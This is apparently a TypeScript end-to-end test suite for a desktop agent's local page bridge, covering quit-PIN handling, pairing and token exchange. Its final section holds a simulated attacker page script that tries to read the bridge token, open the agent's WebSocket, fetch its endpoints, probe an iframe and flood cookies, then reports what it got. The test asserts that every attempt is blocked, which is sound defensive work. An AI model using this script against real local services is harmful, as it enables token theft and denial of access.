import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { chromium, type Browser, type BrowserContext, type Page } from 'playwright-core';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type WebSocket from 'ws';
import { run_agent, type AgentRuntime } from '../../src/main/agent/controller.ts';
import { memory_logger, type MemoryLogger } from '../../src/main/core/logger.ts';
import { create_quit_state } from '../../src/main/core/quit_state.ts';
import { write_launch_page } from '../../src/main/desktop/node_shell/launch_page.ts';
import { page_credential_script } from '../../src/main/desktop/node_shell/page_credential.ts';
import { create_page_server, type PageServer } from '../../src/main/desktop/node_shell/page_server.ts';
import { register_agent_bridge } from '../../src/main/desktop/ui_bridge/agent_bridge.ts';
import { CloudState } from '../../sim/cloud/cloud_state.ts';
import { start_http_api, type HttpApiHandle } from '../../sim/cloud/http_api.ts';
import { relay_admin_routes } from '../../sim/cloud/relay_admin.ts';
import { RelaySimulator } from '../../sim/cloud/relay_server.ts';
import { FakeShell } from '../support/fake_shell.ts';
import { open_bridge_socket } from '../support/bridge_socket.ts';
import { until } from '../support/wait.ts';
import { CHROMIUM_PATH } from '../support/xvfb.ts';
import { missing_files, missing_page_build, skip_reason } from '../support/requirements.ts';
import { AUTH_REFUSED_CLOSE_CODE } from '../../src/shared/ws_bridge_client.ts';

// The whole agent behind the real page transport: a WebSocket client, then
// the built page in Debian's Chromium, against the cloud simulator.

const PAGE_ROOT = fileURLToPath(new URL('../../dist/ui', import.meta.url));
const PAGE_BUILT = missing_page_build() === null;
const BROWSER_TESTS = skip_reason('page bridge browser tests', missing_page_build() ?? missing_files(CHROMIUM_PATH)) === null;

let root: string;
let state: CloudState;
let relay_sim: RelaySimulator;
let api: HttpApiHandle;
let server: PageServer;
let shell: FakeShell;
let runtime: AgentRuntime | null;
let browser: Browser | null;
let page_log: MemoryLogger;
let stranger: { close(): Promise<void> } | null;
const sockets: WebSocket[] = [];

beforeEach(async () => {
  root = mkdtempSync(join(tmpdir(), 'tovrin-page-bridge-'));
  state = new CloudState();
  relay_sim = new RelaySimulator({ state, port: 0 });
  await relay_sim.start();
  api = await start_http_api({ state, port: 0, routes: relay_admin_routes(relay_sim) });
  runtime = null;
  browser = null;
  stranger = null;
});

afterEach(async () => {
  for (const socket of sockets.splice(0)) socket.terminate();
  await browser?.close();
  await stranger?.close();
  if (runtime) {
    await runtime.shutdown_runtime();
    await runtime.dispose();
  }
  await server?.stop();
  await relay_sim.stop();
  await api.close();
  rmSync(root, { recursive: true, force: true });
});

async function start(config: Record<string, unknown> | null = null, confirm_before_exit = false): Promise<AgentRuntime> {
  const data_dir = join(root, 'data');
  mkdirSync(data_dir, { recursive: true });
  if (config) writeFileSync(join(data_dir, 'config.json'), JSON.stringify({ install_id: 'e2e', ...config }));
  const page_root = PAGE_BUILT ? PAGE_ROOT : join(root, 'page');
  if (!PAGE_BUILT) {
    mkdirSync(page_root);
    writeFileSync(join(page_root, 'index.html'), '<!doctype html><title>fixture</title>');
  }
  page_log = memory_logger();
  server = create_page_server({ root: page_root, log: page_log });
  await server.start();
  shell = new FakeShell();
  // The shell's page channel is the real transport here.
  Object.defineProperty(shell, 'page', { value: server });
  const started = await run_agent({
    shell,
    log: memory_logger(),
    quit_state: create_quit_state(),
    relay_url: relay_sim.url,
    api_url: api.url,
    cloud_url: api.url,
    dev_server_url: null,
    data_dir,
    settings: () => ({ auto_start: false, confirm_before_exit }),
    register_ui_bridge: (agent) => register_agent_bridge(agent, server, agent.services.updater),
  });
  if (!started) throw new Error('agent_not_started');
  runtime = started;
  await started.ready;
  return started;
}

interface Client {
  call(op: string, ...args: unknown[]): Promise<unknown>;
  events: string[];
}

async function connect(): Promise<Client> {
  const ws = await open_bridge_socket(server);
  sockets.push(ws);
  const replies = new Map<number, unknown>();
  const events: string[] = [];
  ws.on('message', (data) => {
    const frame = JSON.parse(String(data)) as { id?: number; result?: unknown; event?: string };
    if (frame.event) events.push(frame.event);
    else replies.set(frame.id ?? 0, frame.result);
  });
  let next = 1;
  return {
    events,
    async call(op, ...args) {
      const id = next++;
      ws.send(JSON.stringify({ id, op, args }));
      await until(() => replies.has(id));
      return replies.get(id);
    },
  };
}

async function admin(path: string, body?: unknown): Promise<Record<string, unknown>> {
  const res = await fetch(`${api.url}${path}`, body === undefined ? {} : { method: 'POST', body: JSON.stringify(body), headers: { 'content-type': 'application/json' } });
  return (await res.json()) as Record<string, unknown>;
}

describe('the agent behind the page transport', () => {
  it('answers the status of an unpaired agent and ends at once on quit', async () => {
    await start();
    const page = await connect();
    expect(await page.call('getStatus')).toMatchObject({ status: 'no_key', user: null, tenant: null, device: null, config: { authorized: false } });
    expect(await page.call('quit')).toEqual({ ok: true });
    await until(() => shell.exit_code !== null);
    expect(shell.exit_code).toBe(0);
    expect(page.events).not.toContain('quit.requested');
  });

  it('paired with a quit PIN: quit shows the window and asks the page; a wrong PIN keeps it running', async () => {
    const device = { token: 'tok', tenant_id: 'tenant_1', device_id: 'device_1' };
    state.add_device(device);
    state.info_for(device);
    // The cloud hands the hash over with the profile.
    expect(await admin('/admin/pin', { pin: '2580' })).toMatchObject({ updated: 1 });
    const agent = await start({ tovrin_token: 'plain:tok' });
    await until(() => agent.store.get_quit_pin_hash() !== null);
    const page = await connect();
    expect(shell.window?.is_visible()).toBe(false);
    expect(await page.call('quit')).toEqual({ ok: true });
    await until(() => page.events.includes('quit.requested'));
    expect(shell.window?.is_visible()).toBe(true);
    expect(await page.call('quitConfirm', '1111')).toEqual({ ok: false, gate: { required: true, locked: false, retry_in_sec: 0, attempts_left: 4 } });
    expect(shell.exit_code).toBeNull();
    expect(await page.call('quitConfirm', '2580')).toEqual({ ok: true });
    await until(() => shell.exit_code !== null);
  });

  it.skipIf(!BROWSER_TESTS)('serves the built page to Chromium, which pairs the agent through the bridge', async () => {
    await start();
    const context = await browser_context();
    // The token as the agent's window hands it over.
    await context.addInitScript({ content: page_credential_script({ origins: [server.origin()], token: server.bridge_token() }) });
    const tab = await context.newPage();
    const violations: string[] = [];
    tab.on('console', (message) => {
      if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
    });
    await tab.goto(server.page_url());
    await tab.getByRole('button', { name: /Tizimga kirish/ }).click({ timeout: 15_000 });

    const issued = await admin('/admin/pair/codes', { approve: true });
    for (const digit of String(issued.code)) await tab.getByRole('button', { name: digit, exact: true }).click();
    await until(() => runtime?.relay.get_status() === 'connected', 20_000);
    expect(await runtime?.pairing.get_pair_state()).toMatchObject({ phase: 'done' });
    expect(violations).toEqual([]);
  }, 60_000);

  it.skipIf(!BROWSER_TESTS)('in a default browser: the launch page leads to the page, whose code is exchanged once and leaves the address', async () => {
    await start();
    const context = await browser_context();
    const tab = await open_from_launch_page(context);
    expect(tab.url()).toBe(server.page_url());
    expect(await tab.evaluate('history.length')).toBeLessThanOrEqual(2);
    // A second tab with nothing: no cookie, no token.
    const other = await context.newPage();
    await other.goto(server.page_url());
    expect(await other.evaluate("sessionStorage.getItem('tovrin.bridge_token')")).toBeNull();
    expect(connections()).toBe(1);
  }, 60_000);

  describe.each([
    ['the agent’s window', 'window'],
    ['a default browser', 'default'],
  ] as const)('a program on another port of 127.0.0.1, visited by the browser of %s', (_name, mode) => {
    it.skipIf(!BROWSER_TESTS)('cannot open the bridge, read anything, or lock the page out with cookies', async () => {
      await start({ tovrin_token: 'plain:tok', tenant_key: 'tenant-secret-key' });
      const context = await browser_context();
      let tab: Page;
      if (mode === 'window') {
        await context.addInitScript({ content: page_credential_script({ origins: [server.origin()], token: server.bridge_token() }) });
        tab = await context.newPage();
        await tab.goto(server.page_url());
        await until(() => connections() === 1, 15_000);
      } else {
        tab = await open_from_launch_page(context);
      }

      const attacker = await start_attacker(server.port);
      stranger = attacker;
      // The same browser visits it, in the page's own tab and in another.
      const visit = await context.newPage();
      await visit.goto(attacker.url);
      const report = await attacker.report();
      await tab.goto(attacker.url);
      const second = await attacker.report();
      for (const seen of [report, second]) {
        expect(seen.global).toBe('undefined');
        expect(seen.storage).toBe(null);
        expect(seen.bridge).toEqual({ opened: false, got: [] });
        expect(seen.session).toBe('blocked');
        expect(seen.page).toBe('blocked');
        expect(seen.frame).not.toMatch(/^read:/);
      }
      const token = server.bridge_token();
      expect(JSON.stringify(attacker.requests)).not.toContain(token);
      expect(JSON.stringify([report, second])).not.toContain(token);

      // The program itself tries every value it was sent, with a forged Origin.
      const values = attacker.requests.flatMap((headers) => Object.values(headers).flatMap((v) => String(v).split(/[;,=\s]+/)));
      const cookie = attacker.requests.map((h) => h.cookie).find(Boolean) ?? '';
      for (const value of [...new Set(values)].filter((v) => v.length > 0).slice(0, 50)) {
        const ws = await open_bridge_socket(server, { token: value, headers: { Cookie: cookie } });
        sockets.push(ws);
        expect(await outcome(ws)).toEqual({ code: AUTH_REFUSED_CLOSE_CODE, got: [] });
      }
      const bare = await open_bridge_socket(server, { token: null, headers: { Cookie: cookie } });
      sockets.push(bare);
      bare.send(JSON.stringify({ id: 1, op: 'getStatus', args: [] }));
      expect(await outcome(bare)).toEqual({ code: AUTH_REFUSED_CLOSE_CODE, got: [] });

      // The tossed cookies lock nothing out: the page comes back and reaches the bridge.
      expect((await context.cookies(server.origin())).length).toBeGreaterThan(10);
      const before = connections();
      // The default browser's tab still holds the token it exchanged.
      await tab.goto(server.page_url());
      await until(() => connections() > before, 15_000);
      expect(await tab.evaluate('document.title')).not.toBe('');
    }, 90_000);
  });
});

function connections(): number {
  return page_log.events().filter((e) => e === 'page_window_connected').length;
}

async function browser_context(): Promise<BrowserContext> {
  browser = await chromium.launch({
    executablePath: CHROMIUM_PATH,
    headless: true,
    chromiumSandbox: process.getuid?.() !== 0,
    args: ['--disable-background-networking', '--disable-component-update', '--disable-sync', '--no-first-run', '--disable-quic'],
    timeout: 30_000,
  });
  const context = await browser.newContext();
  // Nothing but loopback and local files.
  await context.route(/^(?!(http:\/\/127\.0\.0\.1:\d+\/|file:))/, (route) => route.abort());
  return context;
}

/** As the agent opens a default browser: on its private launch page, which leads to the page. */
async function open_from_launch_page(context: BrowserContext): Promise<Page> {
  const before = connections();
  const launch = write_launch_page(join(root, 'data'), server.one_time_url());
  const tab = await context.newPage();
  await tab.goto(`file://${launch}`);
  await tab.waitForURL((url) => url.origin === server.origin(), { timeout: 15_000 });
  await until(() => connections() > before, 15_000);
  expect(tab.url()).not.toContain('code');
  expect(await tab.evaluate("sessionStorage.getItem('tovrin.bridge_token')")).toBe(server.bridge_token());
  return tab;
}

/** How the server ended a socket, and what it answered first. */
function outcome(ws: WebSocket): Promise<{ code: number; got: string[] }> {
  const got: string[] = [];
  ws.on('message', (data) => got.push(String(data)));
  ws.send(JSON.stringify({ id: 9, op: 'getStatus', args: [] }));
  return new Promise((resolve) => ws.on('close', (code) => resolve({ code, got })));
}

interface AttackReport {
  global: string;
  storage: string | null;
  bridge: { opened: boolean; got: string[] };
  session: string;
  page: string;
  frame: string;
}

/** Another program on 127.0.0.1: it records what the browser sends it and serves a page that tries the agent. */
async function start_attacker(agent_port: number): Promise<{ url: string; requests: IncomingHttpHeaders[]; report(): Promise<AttackReport>; close(): Promise<void> }> {
  const requests: IncomingHttpHeaders[] = [];
  const reports: AttackReport[] = [];
  let taken = 0;
  const agent = `127.0.0.1:${agent_port}`;
  const script = `(async () => {
    const out = {};
    out.global = typeof globalThis.__tovrin_bridge_token;
    out.storage = sessionStorage.getItem('tovrin.bridge_token');
    for (const path of ['/', '/bridge', '/session']) {
      document.cookie = 'tovrin_session=tossed; path=' + path;
      document.cookie = 'tovrin.bridge_token=tossed; path=' + path;
    }
    for (let i = 0; i < 30; i++) document.cookie = 'pile' + i + '=' + 'x'.repeat(4000) + '; path=/';
    out.bridge = await new Promise((resolve) => {
      const got = [];
      let opened = false;
      const ws = new WebSocket('ws://${agent}/bridge');
      ws.onopen = () => { opened = true; ws.send(JSON.stringify({ auth: 'guess' })); ws.send(JSON.stringify({ id: 1, op: 'getStatus', args: [] })); };
      ws.onmessage = (e) => got.push(String(e.data));
      ws.onclose = () => resolve({ opened, got });
      setTimeout(() => resolve({ opened, got }), 5000);
    });
    out.session = await fetch('http://${agent}/session', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{"code":"x"}' }).then((r) => 'read:' + r.status, () => 'blocked');
    out.page = await fetch('http://${agent}/').then((r) => r.text().then((t) => 'read:' + t.length), () => 'blocked');
    out.frame = await new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.src = 'http://${agent}/';
      frame.onload = () => { try { resolve('read:' + String(frame.contentWindow.__tovrin_bridge_token)); } catch { resolve('blocked'); } };
      document.body.appendChild(frame);
      setTimeout(() => resolve('timeout'), 5000);
    });
    await fetch('/report', { method: 'POST', body: JSON.stringify(out) });
  })();`;
  const http: Server = createServer({ maxHeaderSize: 1024 * 1024 }, (req, res) => {
    requests.push(req.headers);
    if (req.method === 'POST' && req.url === '/report') {
      const chunks: Buffer[] = [];
      req.on('data', (c: Buffer) => chunks.push(c));
      req.on('end', () => {
        reports.push(JSON.parse(Buffer.concat(chunks).toString('utf8')) as AttackReport);
        res.end('ok');
      });
      return;
    }
    if (req.url === '/attack.js') {
      res.writeHead(200, { 'Content-Type': 'text/javascript' });
      res.end(script);
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end('<!doctype html><title>elsewhere</title><body><script src="/attack.js"></script></body>');
  });
  await new Promise<void>((resolve) => http.listen(0, '127.0.0.1', resolve));
  const port = (http.address() as AddressInfo).port;
  return {
    url: `http://127.0.0.1:${port}/`,
    requests,
    async report() {
      await until(() => reports.length > taken, 30_000);
      return reports[taken++] as AttackReport;
    },
    close: () =>
      new Promise<void>((resolve) => {
        http.closeAllConnections();
        http.close(() => resolve());
      }),
  };
}
